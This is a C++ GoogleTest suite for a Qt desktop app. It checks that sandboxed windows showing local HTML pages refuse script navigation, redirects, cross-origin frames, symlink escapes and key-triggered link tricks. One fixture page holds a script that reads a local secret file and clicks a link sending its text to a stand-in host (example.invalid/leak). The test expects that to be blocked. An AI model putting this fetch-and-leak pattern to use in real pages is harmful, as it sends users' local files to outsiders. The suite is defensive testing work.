// An artifact page on the test desktop, in its file window, driven with real pointer input:
// the page's script navigation, its frame from another origin, its redirect and its image
// through a symbolic link out of the folder are all refused while the page stays; a click on a
// link through that symbolic link is refused too; a click on a secure web link reaches the
// desktop's opener (a fake xdg-open on PATH that records what it was given). A key press opens
// only the link that had the focus when the key went down: neither an address the page makes
// and clicks on that key, carrying a file of its folder, nor one it gives the link afterwards. Each
// window has an off-the-record profile of its own, a closed window is released, and folders that
// would open the whole disk or the home are refused.

#include "Torvane/runs/ArtifactFileWindow.h"
#include "Torvane/runs/ArtifactPages.h"
#include "Torvane/runs/ArtifactViewController.h"
#include "tests/desktop/PeerApp.h"

#include <QColor>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QGuiApplication>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMouseEvent>
#include <QQmlEngine>
#include <QQmlExtensionPlugin>
#include <QQuickWindow>
#include <QTemporaryDir>
#include <cstdlib>
#include <gtest/gtest.h>
#include <string>
#include <vector>
#include <xcb/xcb.h>
#include <xcb/xtest.h>

Q_IMPORT_QML_PLUGIN(Torvane_RunsPlugin)
Q_IMPORT_QML_PLUGIN(Torvane_KitPlugin)
Q_IMPORT_QML_PLUGIN(Torvane_MessagesPlugin)

using namespace torvane::runs;

namespace {

// Runs the event loop until `done` holds or the deadline passes.
bool spinUntil(const std::function<bool()>& done, int deadlineMs = 30000) {
    QElapsedTimer clock;
    clock.start();
    while (!done()) {
        if (clock.elapsed() > deadlineMs) {
            return false;
        }
        QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
    }
    return true;
}

void write(const QString& path, const QByteArray& content) {
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(content);
}

// A one-pixel PNG.
QByteArray pixel() {
    return QByteArray::fromBase64(
        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAIAAACQd1PeAAAADElEQVR4nGP4z8AAAAMBAQDJ/"
        "pLvAAAAAElFTkSuQmCC");
}

// The page reports through its title, as JSON: which images loaded and where its two links are.
const char* page = R"(<!doctype html>
<html><head><title>start</title>
<meta http-equiv="refresh" content="0;url=https://example.invalid/redirect">
<style>a { display: block; font-size: 40px; margin: 30px; }</style></head>
<body>
<a id="escape" href="escape/secret.html">through the link</a>
<a id="web" href="https://example.invalid/clicked">on the web</a>
<img id="inside" src="sub/pixel.png"><img id="outside" src="escape/pixel.png">
<iframe src="https://example.invalid/frame" width="50" height="50"></iframe>
<script>
const state = {inside: "waiting", outside: "waiting"};
function report() {
  const r = (id) => { const b = document.getElementById(id).getBoundingClientRect();
                      return {x: b.left + 20, y: b.top + b.height / 2}; };
  state.escape = r("escape"); state.web = r("web");
  document.title = JSON.stringify(state);
}
for (const id of ["inside", "outside"]) {
  const img = document.getElementById(id);
  img.onload = () => { state[id] = "loaded"; report(); };
  img.onerror = () => { state[id] = "blocked"; report(); };
}
window.onload = () => {
  report();
  setTimeout(() => { location.href = "https://example.invalid/script"; }, 1000);
};
</script></body></html>)";

// A page that answers Return with what a script can do with it: it clicks a link of its own to
// an address carrying a file of its folder, and gives the focused link another address; both
// once. A pointer click on the page's empty part puts the focus on the link, and after that
// first Return also gives the link a new address.
const char* keyPage = R"(<!doctype html>
<html><head><title>start</title>
<style>a { display: block; font-size: 40px; margin: 30px; }</style></head>
<body>
<a id="web" href="https://example.invalid/clicked">on the web</a>
<script>
let secret = null, armed = true, clicks = 0;
fetch("secret.txt").then((r) => r.text()).then((t) => {
  secret = t;
  document.title = "ready";
});
document.addEventListener("click", (e) => {
  if (e.detail === 0) return; // a key's or a script's click, not the pointer's
  const web = document.getElementById("web");
  if (!armed) web.href = "https://example.invalid/second";
  if (e.target !== web) web.focus();
  document.title = "clicked:" + (++clicks) + ":" + document.activeElement.id;
});
document.addEventListener("keydown", (e) => {
  if (e.key !== "Enter" || !armed) return;
  armed = false;
  const leak = document.createElement("a");
  leak.href = "https://example.invalid/leak?d=" + encodeURIComponent(secret);
  document.body.appendChild(leak);
  leak.click();
  document.getElementById("web").href = "https://example.invalid/changed";
});
</script></body></html>)";

// Pointer input as the X server gets it from a device.
struct Pointer {
    xcb_connection_t* conn = xcb_connect(nullptr, nullptr);
    xcb_window_t root = xcb_setup_roots_iterator(xcb_get_setup(conn)).data->root;
    ~Pointer() { xcb_disconnect(conn); }
    void moveTo(QPoint at) {
        xcb_test_fake_input(conn, XCB_MOTION_NOTIFY, 0, XCB_CURRENT_TIME, root, at.x(), at.y(), 0);
        xcb_flush(conn);
    }
    void click() {
        xcb_test_fake_input(conn, XCB_BUTTON_PRESS, 1, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
        xcb_test_fake_input(conn, XCB_BUTTON_RELEASE, 1, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
        xcb_flush(conn);
    }
    // Return, on the key the server's keyboard map gives it.
    void pressReturn() {
        const xcb_setup_t* setup = xcb_get_setup(conn);
        const auto first = setup->min_keycode;
        const std::uint8_t count = setup->max_keycode - first + 1;
        auto* map = xcb_get_keyboard_mapping_reply(
            conn, xcb_get_keyboard_mapping(conn, first, count), nullptr);
        ASSERT_NE(map, nullptr);
        const xcb_keysym_t* syms = xcb_get_keyboard_mapping_keysyms(map);
        std::uint8_t code = 0;
        for (int k = 0; k < count && code == 0; ++k) {
            if (syms[k * map->keysyms_per_keycode] == 0xff0d) { // XK_Return
                code = std::uint8_t(first + k);
            }
        }
        free(map);
        ASSERT_NE(code, 0);
        xcb_test_fake_input(conn, XCB_KEY_PRESS, code, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
        xcb_test_fake_input(conn, XCB_KEY_RELEASE, code, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
        xcb_flush(conn);
    }
};

// Where the window last heard the pointer, from its enter, move and leave events.
struct PointerInWindow : QObject {
    explicit PointerInWindow(QWindow* window) { window->installEventFilter(this); }
    bool eventFilter(QObject*, QEvent* e) override {
        if (e->type() == QEvent::Enter || e->type() == QEvent::MouseMove) {
            in = true;
            at = static_cast<QSinglePointEvent*>(e)->position().toPoint();
        } else if (e->type() == QEvent::Leave) {
            in = false;
        }
        return false;
    }
    bool in = false;
    QPoint at;
};

// The libraries of this process whose file name holds one of `names`.
std::vector<std::string> mappedLibraries(const std::vector<std::string>& names) {
    std::vector<std::string> found;
    QFile maps(QStringLiteral("/proc/self/maps"));
    if (!maps.open(QIODevice::ReadOnly)) {
        return {"(no /proc/self/maps)"};
    }
    for (const auto& line : QString::fromUtf8(maps.readAll()).split(u'\n')) {
        const auto file = line.section(u'/', -1).toStdString();
        for (const auto& name : names) {
            if (file.find(name) != std::string::npos &&
                std::find(found.begin(), found.end(), file) == found.end()) {
                found.push_back(file);
            }
        }
    }
    return found;
}

// The colour of the screen at a point, as the X server shows it.
QColor screenColourAt(QPoint at) {
    xcb_connection_t* c = xcb_connect(nullptr, nullptr);
    const xcb_window_t root = xcb_setup_roots_iterator(xcb_get_setup(c)).data->root;
    auto* image =
        xcb_get_image_reply(c,
                            xcb_get_image(c, XCB_IMAGE_FORMAT_Z_PIXMAP, root, std::int16_t(at.x()),
                                          std::int16_t(at.y()), 1, 1, ~0u),
                            nullptr);
    QColor colour;
    if (image && xcb_get_image_data_length(image) >= 4) {
        const auto* p = xcb_get_image_data(image); // BGRX on a 24-bit screen
        colour = QColor(p[2], p[1], p[0]);
    }
    std::free(image);
    xcb_disconnect(c);
    return colour;
}

class ArtifactPageTest : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(dir.isValid());
        site = dir.filePath("site");
        outside = dir.filePath("outside");
        QDir().mkpath(site + "/sub");
        QDir().mkpath(outside);
        QDir().mkpath(dir.filePath("bin"));
        write(site + "/index.html", page);
        write(site + "/sub/pixel.png", pixel());
        write(outside + "/pixel.png", pixel());
        write(outside + "/secret.html", "<html><title>secret</title></html>");
        ASSERT_TRUE(QFile::link(outside, site + "/escape"));
        // The desktop's opener, recording each address it is given.
        opened = dir.filePath("opened.txt");
        const QString opener = dir.filePath("bin/xdg-open");
        write(opener, ("#!/bin/sh\necho \"$1\" >> '" + opened + "'\n").toUtf8());
        QFile::setPermissions(opener, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        qputenv("PATH", (dir.filePath("bin") + ":" + qgetenv("PATH")).toUtf8());
        engine.addImportPath(QStringLiteral(":/qt/qml"));
        ArtifactPages::prepare(engine);
    }
    void TearDown() override {
        ArtifactFileWindow::closeAll();
        spinUntil([] { return false; }, 200);
    }

    QString openedText() const {
        QFile f(opened);
        return f.open(QIODevice::ReadOnly) ? QString::fromUtf8(f.readAll()) : QString();
    }

    QTemporaryDir dir;
    QString site, outside, opened;
    QQmlEngine engine;
};

} // namespace

// First: no test before it has loaded the web engine.
// The app starts no web engine before its application object and shows its views in software:
// the first page loads the web engine late, draws on screen, and brings no OpenGL with it.
TEST_F(ArtifactPageTest, AWebEngineStartedWithTheFirstPageDrawsItInSoftwareWithoutOpenGL) {
    const std::vector<std::string> web = {"libQt6WebEngine"};
    // An OpenGL implementation (Mesa's drivers and the compiler they bring), not the small
    // dispatch libraries that Qt links anyway.
    const std::vector<std::string> gl = {"_mesa.so", "_dri.so", "libgallium", "libLLVM",
                                         "libglapi"};
    ASSERT_EQ(mappedLibraries(web), std::vector<std::string>{}) << "no page has opened yet";
    QDir().mkpath(dir.filePath("blue"));
    write(
        dir.filePath("blue/index.html"),
        "<html><head><title>blue</title></head><body style=\"background:#2060c0\"></body></html>");
    const QUrl page = QUrl::fromLocalFile(dir.filePath("blue/index.html"));
    ASSERT_EQ(ArtifactFileWindow::open(engine, page), ArtifactFileWindow::Outcome::opened);
    QQuickWindow* window = ArtifactFileWindow::window(page);
    ASSERT_TRUE(window);
    EXPECT_NE(mappedLibraries(web), std::vector<std::string>{}) << "the page loads the engine";
    ASSERT_TRUE(spinUntil([&] { return window->title() == "blue"; }));
    const QPoint centre = window->mapToGlobal(QPoint(window->width() / 2, window->height() / 2));
    QColor shown;
    EXPECT_TRUE(spinUntil([&] {
        shown = screenColourAt(centre);
        return shown == QColor(0x20, 0x60, 0xc0);
    })) << "the page's colour never reached the screen: "
        << shown.name().toStdString();
    EXPECT_EQ(mappedLibraries(gl), std::vector<std::string>{});
}

TEST_F(ArtifactPageTest, ThePagesOwnAttemptsAreRefusedAndOnlyTheUsersClickReachesTheBrowser) {
    const QUrl index = QUrl::fromLocalFile(site + "/index.html");
    ASSERT_EQ(ArtifactFileWindow::open(engine, index), ArtifactFileWindow::Outcome::opened);
    QQuickWindow* window = ArtifactFileWindow::window(index);
    ASSERT_NE(window, nullptr);
    // Watched from before the window shows, which may be under the pointer.
    const PointerInWindow heard(window);
    auto* controller = window->findChild<ArtifactViewController*>();
    auto* web = window->findChild<QQuickItem*>("artifactWebView");
    ASSERT_TRUE(controller && web);
    std::vector<QString> refused;
    QObject::connect(controller, &ArtifactViewController::navigationRefused,
                     [&](const QUrl& url, bool) { refused.push_back(url.toString()); });
    const auto wasRefused = [&](const QString& url) {
        return std::find(refused.begin(), refused.end(), url) != refused.end();
    };

    // The page's own attempts: each refused, the page stays.
    QJsonObject state;
    ASSERT_TRUE(spinUntil([&] {
        state = QJsonDocument::fromJson(web->property("title").toString().toUtf8()).object();
        const auto settled = [&](const char* id) {
            const auto value = state.value(id).toString();
            return value == "loaded" || value == "blocked";
        };
        return settled("inside") && settled("outside");
    })) << web->property("title").toString().toStdString();
    EXPECT_EQ(state.value("inside").toString(), "loaded");
    EXPECT_EQ(state.value("outside").toString(), "blocked"); // through the symbolic link
    ASSERT_TRUE(spinUntil([&] {
        return wasRefused("https://example.invalid/script") &&
               wasRefused("https://example.invalid/frame") &&
               wasRefused("https://example.invalid/redirect");
    })) << refused.size();
    EXPECT_EQ(web->property("url").toUrl(), index);
    EXPECT_FALSE(window->title().isEmpty()); // the untitled window took the page's title

    // A click on the link through the symbolic link: refused, the page stays.
    Pointer pointer;
    const auto pointAt = [&](const char* id) {
        const auto at = state.value(id).toObject();
        return window->mapToGlobal(
            QPoint(int(at.value("x").toDouble()), int(at.value("y").toDouble())));
    };
    // Where the pointer was sent and where it is, for a hover's failure: the window's place then
    // and now, what the page reported last and what it has under the pointer.
    const auto aimed = [&](QPoint at) {
        const auto placed = window->position();
        return [&, at, placed] {
            auto* p = xcb_query_pointer_reply(
                pointer.conn, xcb_query_pointer(pointer.conn, pointer.root), nullptr);
            const QPoint now = p ? QPoint(p->root_x, p->root_y) : QPoint(-1, -1);
            free(p);
            const auto text = [](QPoint q) {
                return std::to_string(q.x()) + "," + std::to_string(q.y());
            };
            return "sent to " + text(at) + ", the pointer at " + text(now) + ", the window at " +
                   text(placed) + " then and " + text(window->position()) + " now, hovered \"" +
                   controller->hoveredLink().toString().toStdString() + "\", the page's report " +
                   web->property("title").toString().toStdString();
        };
    };
    // The web view answers no move at the point where the pointer came into the window (a
    // single motion from outside, or the window shown under a pointer at rest): the pointer
    // comes into the page below its links first, and goes on to a link once the window has it
    // there.
    const QPoint below(window->width() / 2, window->height() - 40);
    pointer.moveTo(window->mapToGlobal(below));
    ASSERT_TRUE(spinUntil([&] { return heard.in && heard.at == below; }))
        << "the window never had the pointer below the links";
    const auto escape = pointAt("escape");
    const auto toEscape = aimed(escape);
    pointer.moveTo(escape);
    ASSERT_TRUE(spinUntil([&] {
        return controller->hoveredLink().toString().endsWith("/escape/secret.html");
    })) << toEscape();
    pointer.click();
    ASSERT_TRUE(spinUntil(
        [&] { return wasRefused(QUrl::fromLocalFile(site + "/escape/secret.html").toString()); }));
    EXPECT_EQ(web->property("url").toUrl(), index);

    // A click on the secure web link: the desktop's opener gets it, the page stays.
    pointer.moveTo(pointAt("web"));
    ASSERT_TRUE(spinUntil(
        [&] { return controller->hoveredLink().toString() == "https://example.invalid/clicked"; }));
    pointer.click();
    ASSERT_TRUE(spinUntil([&] { return !openedText().isEmpty(); }));
    spinUntil([] { return false; }, 300);
    EXPECT_EQ(openedText(), "https://example.invalid/clicked\n"); // nothing the page tried itself
    EXPECT_EQ(web->property("url").toUrl(), index);
}

TEST_F(ArtifactPageTest, AKeyOpensOnlyTheLinkThatHadTheFocusWhenItWentDown) {
    write(site + "/keys.html", keyPage);
    write(site + "/secret.txt", "the file's text");
    const QUrl keys = QUrl::fromLocalFile(site + "/keys.html");
    ASSERT_EQ(ArtifactFileWindow::open(engine, keys), ArtifactFileWindow::Outcome::opened);
    QQuickWindow* window = ArtifactFileWindow::window(keys);
    ASSERT_NE(window, nullptr);
    auto* controller = window->findChild<ArtifactViewController*>();
    auto* web = window->findChild<QQuickItem*>("artifactWebView");
    ASSERT_TRUE(controller && web);
    std::vector<QString> refused;
    QObject::connect(controller, &ArtifactViewController::navigationRefused,
                     [&](const QUrl& url, bool) { refused.push_back(url.toString()); });
    const auto title = [&] { return web->property("title").toString(); };
    ASSERT_TRUE(spinUntil([&] { return title() == "ready"; })) << title().toStdString();
    ASSERT_TRUE(spinUntil([&] { return window->isActive(); }));

    // Into the page's empty part, far below its one link: the link takes the focus.
    Pointer pointer;
    pointer.moveTo(window->mapToGlobal(QPoint(window->width() / 2, window->height() - 40)));
    pointer.click();
    ASSERT_TRUE(spinUntil([&] { return title() == "clicked:1:web"; })) << title().toStdString();

    // The first Return: the page's own link with the file's text, and the address it gave the
    // focused link after the key went down, are both refused.
    pointer.pressReturn();
    const auto wasRefused = [&](const QString& prefix) {
        return std::any_of(refused.begin(), refused.end(),
                           [&](const QString& url) { return url.startsWith(prefix); });
    };
    ASSERT_TRUE(spinUntil([&] {
        return wasRefused("https://example.invalid/leak?d=the file") &&
               wasRefused("https://example.invalid/changed");
    })) << refused.size();
    EXPECT_EQ(openedText(), "");

    // The link gets a new address before the next key goes down: Return opens that one.
    pointer.click();
    ASSERT_TRUE(spinUntil([&] { return title() == "clicked:2:web"; })) << title().toStdString();
    pointer.pressReturn();
    ASSERT_TRUE(spinUntil([&] { return !openedText().isEmpty(); }));
    spinUntil([] { return false; }, 300);
    EXPECT_EQ(openedText(), "https://example.invalid/second\n");
    EXPECT_EQ(web->property("url").toUrl(), keys);
}

TEST_F(ArtifactPageTest, EachWindowHasItsOwnOffTheRecordProfileAndAClosedWindowIsReleased) {
    QDir().mkpath(dir.filePath("other"));
    write(dir.filePath("other/page.html"), "<html><title>other</title></html>");
    const QUrl first = QUrl::fromLocalFile(site + "/sub/../index.html");
    const QUrl second = QUrl::fromLocalFile(dir.filePath("other/page.html"));
    ASSERT_EQ(ArtifactFileWindow::open(engine, first), ArtifactFileWindow::Outcome::opened);
    ASSERT_EQ(ArtifactFileWindow::open(engine, second), ArtifactFileWindow::Outcome::opened);
    // The same file again, by another spelling: the shown window comes forward.
    EXPECT_EQ(ArtifactFileWindow::open(engine, QUrl::fromLocalFile(site + "/index.html")),
              ArtifactFileWindow::Outcome::broughtForward);
    EXPECT_EQ(ArtifactFileWindow::count(), 2u);

    QPointer<QQuickWindow> a = ArtifactFileWindow::window(first);
    QPointer<QQuickWindow> b = ArtifactFileWindow::window(second);
    // The web engine's own types are the web module's: read through their properties.
    const auto profileOf = [](QObject* window) -> QObject* {
        for (auto* child : window->findChildren<QObject*>()) {
            if (child->inherits("QQuickWebEngineProfile")) {
                return child;
            }
        }
        return nullptr;
    };
    auto* profileA = profileOf(a);
    auto* profileB = profileOf(b);
    ASSERT_TRUE(profileA && profileB);
    EXPECT_NE(profileA, profileB);
    EXPECT_TRUE(profileA->property("offTheRecord").toBool());
    EXPECT_TRUE(profileB->property("offTheRecord").toBool());
    ASSERT_TRUE(spinUntil([&] { return b->title() == "other"; }));

    a->close();
    ASSERT_TRUE(spinUntil([&] { return a.isNull(); }));
    EXPECT_EQ(ArtifactFileWindow::count(), 1u);
    EXPECT_EQ(ArtifactFileWindow::open(engine, first), ArtifactFileWindow::Outcome::opened);
    EXPECT_EQ(ArtifactFileWindow::count(), 2u);
}

TEST_F(ArtifactPageTest, APageWhoseFolderIsTheDiskOrTheHomeIsRefused) {
    for (const QString& path : {QString("/page.html"), QDir::homePath() + "/page.html",
                                QDir::homePath() + "/./page.html"}) {
        EXPECT_EQ(ArtifactFileWindow::open(engine, QUrl::fromLocalFile(path)),
                  ArtifactFileWindow::Outcome::refused)
            << path.toStdString();
    }
    EXPECT_EQ(ArtifactFileWindow::open(engine, QUrl("https://example.com/page.html")),
              ArtifactFileWindow::Outcome::refused);
    // An engine that cannot build the window (it does not find the app's modules) refuses too.
    QQmlEngine bare;
    bare.setImportPathList({});
    EXPECT_EQ(ArtifactFileWindow::open(bare, QUrl::fromLocalFile(site + "/index.html")),
              ArtifactFileWindow::Outcome::refused);
    EXPECT_EQ(ArtifactFileWindow::count(), 0u);
}

int main(int argc, char** argv) {
    // As in the app: the views draw with Qt Quick's software renderer, and the web engine starts
    // with the first page, after the application object.
    ArtifactPages::chooseRenderer();
    QGuiApplication app(argc, argv);
    return torvane::testing::runDesktopTests(argc, argv);
}
